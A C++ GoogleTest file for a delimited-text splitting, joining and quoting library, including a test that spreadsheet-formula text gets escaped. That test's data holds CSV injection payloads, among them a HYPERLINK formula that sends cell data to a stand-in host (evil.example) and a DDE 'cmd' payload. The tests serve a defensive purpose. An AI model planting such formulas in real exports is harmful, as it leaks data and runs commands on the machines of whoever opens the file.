#include "core/base/delimited.h"

#include <gtest/gtest.h>

using namespace kav;

TEST(Delimited, SplitLikeTheLogReader) {
    const struct {
        const char* line;
        std::vector<std::string> fields;
    } cases[] = {
        {"a;b;c", {"a", "b", "c"}},
        {"05.03.2012 14:22:51,3;1,5;<0,2;E", {"05.03.2012", "14:22:51,3", "1,5", "<0,2", "E"}},
        {"  a ;b  ", {"a", "b"}},         // a semicolon after a blank run makes no extra field
        {"a;;b", {"a", "", "b"}},         // two in a row give an empty field
        {"a;", {"a", ""}},                // a trailing semicolon gives a trailing empty field
        {"\"x y;z\";w", {"x y;z", "w"}},  // quotes keep blanks and semicolons
        {"\"say \"\"hi\"\"\";2", {"say \"hi\"", "2"}},
        {"\"open;end", {"open;end"}},  // an unterminated quote runs to the end
        {"Hallo Welt", {"Hallo", "Welt"}},
        {"a\tb\x01"
         "c",
         {"a", "b", "c"}},
        {"", {}},
        {"   ", {}},
        {";", {"", ""}},
    };
    std::vector<std::string> out;
    for (const auto& c : cases) {
        SplitDelimited(c.line, ';', out);
        EXPECT_EQ(out, c.fields) << c.line;
    }
    EXPECT_EQ(SplitDelimited(QStringLiteral("Ä,\"b c\""), u','), (QStringList{QStringLiteral("Ä"), QStringLiteral("b c")}));
}

TEST(Delimited, JoinQuotesWhatSplitWouldBreak) {
    const QStringList items = {QStringLiteral("plain"), QStringLiteral("with blank"), QStringLiteral("a,b"),
                               QStringLiteral("q\"q"), QString()};
    const QString text = JoinDelimited(items, u',');
    EXPECT_EQ(text, QStringLiteral("plain,\"with blank\",\"a,b\",\"q\"\"q\","));
    EXPECT_EQ(SplitDelimited(text, u','), items);
}

// The byte form that the CSV writer uses must quote exactly what the text form quotes.
TEST(Delimited, ByteAndTextQuotingAgree) {
    const char* items[] = {"14:03:07,250",
                           "31.05.2024 14:03:07",
                           "a;b",
                           "q\"q",
                           "",
                           "t\tab",
                           "\xc3\xa4\xc2\xa7x",
                           "2024\xc2\xa7"
                           "05"};
    for (const QChar delimiter : {QChar(u','), QChar(u';'), QChar(u'\t'), QChar(0xA7), QChar(0xC3)})
        for (const char* item : items) {
            const QString text = QString::fromUtf8(item);
            EXPECT_EQ(NeedsDelimitedQuotes(std::string_view(item), delimiter), NeedsDelimitedQuotes(text, delimiter))
                << item << " with " << int(delimiter.unicode());
            EXPECT_EQ(QuoteDelimited(text, delimiter), JoinDelimited({text}, delimiter));
        }
}

// Text a spreadsheet would run as a formula keeps a leading apostrophe; anything else stays.
TEST(Delimited, SpreadsheetTextNeutralisesFormulas) {
    const struct {
        const char* text;
        const char* cell;
    } cases[] = {
        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")", "'=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"},
        {"+1+2", "'+1+2"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
        {"plain", "plain"},
        {"a=b", "a=b"},
        {" =1", " =1"},
        {"'=1", "'=1"},
        {"", ""},
    };
    for (const auto& c : cases) EXPECT_EQ(SpreadsheetText(QString::fromUtf8(c.text)), QString::fromUtf8(c.cell)) << c.text;
}
